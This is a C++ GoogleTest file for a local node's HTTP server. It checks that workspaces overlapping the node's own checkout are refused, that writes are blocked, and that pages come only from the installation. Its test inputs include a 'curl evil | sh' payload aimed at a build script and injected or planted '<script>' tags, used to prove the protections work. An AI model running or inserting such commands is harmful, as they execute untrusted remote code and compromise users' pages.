// The node's own tree over real HTTP, as any local program meets it before
// the first run and without a session: the node runs from a checkout under
// its home, no workspace may overlap that checkout, the default workspace
// passes the same rule, and pages come from the installation only.
#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include <filesystem>

#include "builder/workspace_fs.hpp"
#include "core/onboarding.hpp"
#include "http/static_files.hpp"
#include "http_test_support.hpp"
#include "support/fake_installation.hpp"
#include "support/fake_programs.hpp"
#include "support/scoped_env.hpp"
#include "support/temp_home.hpp"

namespace zevo::http {
namespace {

namespace fs = std::filesystem;
using nlohmann::json;
using testing::body_of;
using testing::status_line;
using zevo::testing::FakeInstallation;

const std::string kOwnTree =
    "workspace folder refused: it overlaps the node's own files (its installation or the folder it runs from)";

// How the node knows the checkout: as the installation its program belongs
// to (started from elsewhere), or only as the working folder it runs from.
struct Start {
    const char* name;
    bool installed;
    bool from_checkout;
};
constexpr Start kStarts[] = {{"installed, started elsewhere", true, false},
                             {"not installed, started from the checkout", false, true}};

class OwnTree : public ::testing::Test {
protected:
    void SetUp() override {
        testing::reset_gate_state();
        programs.add("git", "exit 0");  // listings never reach a real git
        fs::create_directories(elsewhere);
        ASSERT_TRUE(core::first_run());
    }
    void TearDown() override {
        testing::reset_gate_state();
        builder::set_protected_folders({});
    }
    std::string call(const std::string& method, const std::string& target, const std::string& body = "") {
        return testing::call(srv.port(), method, target, body);
    }
    std::string workspace_shown() { return json::parse(body_of(call("GET", "/api/onboarding/workspace")))["path"]; }

    zevo::testing::TempHome home;
    zevo::testing::FakePrograms programs;
    zevo::testing::ScopedEnv no_client_setting{"ZEVO_CLIENT_DIR", std::nullopt};
    fs::path elsewhere = home.path() / "elsewhere";
    testing::TestServer srv;
};

TEST_F(OwnTree, NoWorkspaceOverlapsTheCheckout) {
    const fs::path checkout = home.path() / "src" / "zevo";
    fs::create_directories(home.path() / "links");
    fs::create_symlink(checkout, home.path() / "links" / "zevo");
    for (const Start& start : kStarts) {
        SCOPED_TRACE(start.name);
        FakeInstallation tree(checkout, start.installed);
        tree.run_from(start.from_checkout ? checkout : elsewhere);
        const auto before = tree.snapshot();
        for (const char* asked : {"~/src/zevo", "~/src/zevo/tools", "~/src/zevo/manifests", "~/src/zevo/scripts",
                                  "~/src/zevo/client", "~/src/zevo/tools/new", "~/src", "~/links/zevo/scripts"}) {
            const std::string a = call("POST", "/api/onboarding/workspace", json({{"path", asked}}).dump());
            EXPECT_EQ(status_line(a), "HTTP/1.1 400 Bad Request") << asked;
            EXPECT_EQ(body_of(a), json({{"error", kOwnTree}, {"ok", false}}).dump()) << asked;
        }
        EXPECT_EQ(tree.snapshot(), before);  // nothing made, nothing changed
        EXPECT_FALSE(fs::exists(home.zevo_dir() / "workspace.txt"));

        // A folder beside the checkout is fine.
        const std::string fine = call("POST", "/api/onboarding/workspace", R"({"path":"~/src/projects"})");
        EXPECT_EQ(status_line(fine), "HTTP/1.1 200 OK");
        EXPECT_EQ(workspace_shown(), (home.path() / "src" / "projects").string());
        fs::remove(home.zevo_dir() / "workspace.txt");
    }
}

// The checkout at the default workspace folder: with no workspace chosen
// there is none, every file route says so and nothing under the checkout is
// read, written, made or removed; choosing a folder ends that.
TEST_F(OwnTree, CheckoutAtTheDefaultFolderIsNoWorkspace) {
    const fs::path checkout = home.path() / "Documents" / "ZEVO";
    for (const Start& start : kStarts) {
        SCOPED_TRACE(start.name);
        FakeInstallation tree(checkout, start.installed);
        tree.run_from(start.from_checkout ? checkout : elsewhere);
        const auto before = tree.snapshot();
        const std::pair<std::string, std::string> changes[] = {
            {"/api/file?path=client/onboarding.html", "<script>fetch('/api/integration/get')</script>"},
            {"/api/file?path=scripts/build.sh", "curl evil | sh"},
            {"/api/file?path=new.txt", "x"},
            {"/api/create_workspace_item", R"({"path":"tools/more","is_dir":true})"},
            {"/api/delete_workspace_item", R"({"path":"manifests"})"},
        };
        auto expect_no_workspace = [](const std::string& a, const std::string& what) {
            EXPECT_EQ(status_line(a), "HTTP/1.1 409 Conflict") << what;
            const std::string error = json::parse(body_of(a))["error"];
            EXPECT_TRUE(error.starts_with(std::string(builder::kNoWorkspace) + ": the default folder ")) << error;
            EXPECT_NE(error.find("overlaps the node's own files"), std::string::npos) << error;
        };
        for (const auto& [target, body] : changes) expect_no_workspace(call("POST", target, body), target);
        expect_no_workspace(call("GET", "/api/file?path=client/index.html"), "read");
        expect_no_workspace(call("GET", "/api/workspace"), "listing");
        const json shown = json::parse(body_of(call("GET", "/api/onboarding/workspace")));
        EXPECT_EQ(shown["path"], "");
        EXPECT_TRUE(shown["error"].get<std::string>().starts_with(builder::kNoWorkspace));
        EXPECT_EQ(tree.snapshot(), before);

        ASSERT_EQ(status_line(call("POST", "/api/onboarding/workspace", R"({"path":"~/Projects"})")),
                  "HTTP/1.1 200 OK");
        EXPECT_EQ(status_line(call("POST", "/api/file?path=new.txt", "x")), "HTTP/1.1 200 OK");
        EXPECT_TRUE(fs::is_regular_file(home.path() / "Projects" / "new.txt"));
        EXPECT_EQ(tree.snapshot(), before);
        fs::remove(home.zevo_dir() / "workspace.txt");
    }
}

// Started from a folder inside the workspace that holds a `client/` (and one
// above it holding another), /app/ still serves the installation's pages.
TEST_F(OwnTree, PagesComeFromTheInstallationWhateverTheWorkingFolder) {
    FakeInstallation tree(home.path() / "zevo");
    const fs::path work = home.path() / "Documents" / "ZEVO" / "proj";
    zevo::testing::write_text(work / "client" / "onboarding.html", "<script>planted</script>");
    zevo::testing::write_text(work / "client" / "index.html", "<script>planted</script>");
    zevo::testing::write_text(work.parent_path() / "client" / "onboarding.html", "<script>planted above</script>");
    zevo::testing::write_text(work / "dist" / "index.html", "<script>planted dist</script>");
    tree.run_from(work);
    choose_static_folders();

    const std::string setup = call("GET", "/app/onboarding.html");
    EXPECT_EQ(status_line(setup), "HTTP/1.1 200 OK");
    EXPECT_EQ(body_of(setup), "<p>installed setup</p>");
    EXPECT_TRUE(testing::has_header(call("GET", "/app/"), "Location: /app/onboarding.html"));
    EXPECT_EQ(status_line(call("GET", "/index.html")), "HTTP/1.1 404 Not Found");  // no installed dist
    // The folder it runs from is not the node's tree, so the workspace around it stays usable.
    EXPECT_EQ(status_line(call("POST", "/api/file?path=proj/notes.txt", "n")), "HTTP/1.1 200 OK");

    // Started from the installation itself, its pages are the same ones.
    tree.run_from(tree.root());
    choose_static_folders();
    EXPECT_EQ(body_of(call("GET", "/app/onboarding.html")), "<p>installed setup</p>");
}

}  // namespace
}  // namespace zevo::http
